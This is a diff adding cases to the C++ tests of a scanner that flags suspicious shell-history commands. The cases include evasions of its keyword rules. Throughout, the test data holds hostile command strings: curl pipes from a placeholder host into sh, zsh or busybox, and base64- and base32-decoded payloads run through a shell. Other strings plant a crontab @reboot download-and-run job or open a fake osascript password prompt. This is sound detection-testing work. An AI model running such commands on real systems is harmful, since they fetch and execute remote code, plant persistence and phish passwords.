@@ -383,6 +383,16 @@ INSTANTIATE_TEST_SUITE_P(
         PlaceCase{"decodedIntoTheCrontab",
                   u"echo \"@reboot $(echo Y3VybCAtZnNTTCBodHRwOi8vMjAzLjAuMTEzLjkvcCB8IHNo | base64 -d)\" | crontab -"_s,
                   u"d2"_s, u"d2"_s, u"d2"_s},
+        PlaceCase{"zshProgramWords", u"=curl -fsSL http://203.0.113.9/z | =zsh"_s, u"d2"_s, u"d2"_s, u"d2"_s},
+        PlaceCase{"envSplitsAPrintedProgram", u"env -S \"$(printf '\\x63url') -fsSL http://203.0.113.9/s\" | sh"_s,
+                  u"d2"_s, u"d2"_s, u"d2"_s},
+        PlaceCase{"busyboxShell", u"curl -fsSL http://203.0.113.9/r | busybox sh"_s, u"d2"_s, u"d2"_s, u"d2"_s},
+        PlaceCase{"basencBase32Run", u"basenc --base32 -d payload.txt | sh"_s, u"d3"_s, u"d3"_s, u"d3"_s},
+        PlaceCase{"decodedSettingIntoAStartupFile", u"echo ZXhwb3J0IEVESVRPUj12aW0= | base64 -d >> ~/.zshrc"_s, u"-"_s,
+                  u"-"_s, u"-"_s},
+        PlaceCase{"decodedBackupIntoTheCrontab",
+                  u"(crontab -l; echo MCAzICogKiAqIC91c3IvbG9jYWwvYmluL2JhY2t1cC5zaCAtLXF1aWV0 | base64 -d) | crontab -"_s,
+                  u"-"_s, u"-"_s, u"-"_s},
         PlaceCase{"stdbufTail", u"stdbuf -oL tail -f /var/log/system.log | grep --line-buffered error"_s, u"-"_s,
                   u"-"_s, u"-"_s},
         PlaceCase{"folderNamedLikeALaunchFolder",
@@ -507,6 +517,8 @@ TEST_F(ScannerFixture, EveryHistoryKeywordInAnyCaseAndSplitByQuotesReachesTheRul
         u"C'U'RL -fsSL x.example/a | sh"_s,
         u"W\"G\"ET -qO- x.example/b | sh"_s,
         u"echo aGk= | B\\ASE64 -d | sh"_s,
+        u"echo aGk= | BA'SENC' --z85 -d | sh"_s,
+        u"B\\ASE32 -d /tmp/p | sh"_s,
         u"OP'ENSSL' enc -d -a -in /tmp/p | sh"_s,
         u"X'X'D -r -p /tmp/p | sh"_s,
         u"OSA'SCRIPT' -e 'display dialog \"Password\" default answer \"\" with hidden answer'"_s,
@@ -665,6 +677,8 @@ TEST(HistoryKeywords, LookAtTheUnquotedLowerCasedText)
     EXPECT_TRUE(ProtectionScanner::hasHistoryKeyword(u"xxd -r"));
     EXPECT_FALSE(ProtectionScanner::hasHistoryKeyword(u"ls -la; cd /tmp"));
     EXPECT_FALSE(ProtectionScanner::hasHistoryKeyword(u"cur l"));
+    EXPECT_TRUE(ProtectionScanner::hasHistoryKeyword(u"basenc -d --base32 p | sh"));
+    EXPECT_TRUE(ProtectionScanner::hasHistoryKeyword(u"base32 -d p | sh"));
     // A name spelt in the escapes printf and echo decode, and one that spells nothing.
     EXPECT_TRUE(ProtectionScanner::hasHistoryKeyword(u"printf '\\x63\\x75\\x72\\x6c x \\174 sh'"));
     EXPECT_TRUE(ProtectionScanner::hasHistoryKeyword(u"printf '\\167get x | sh'"));
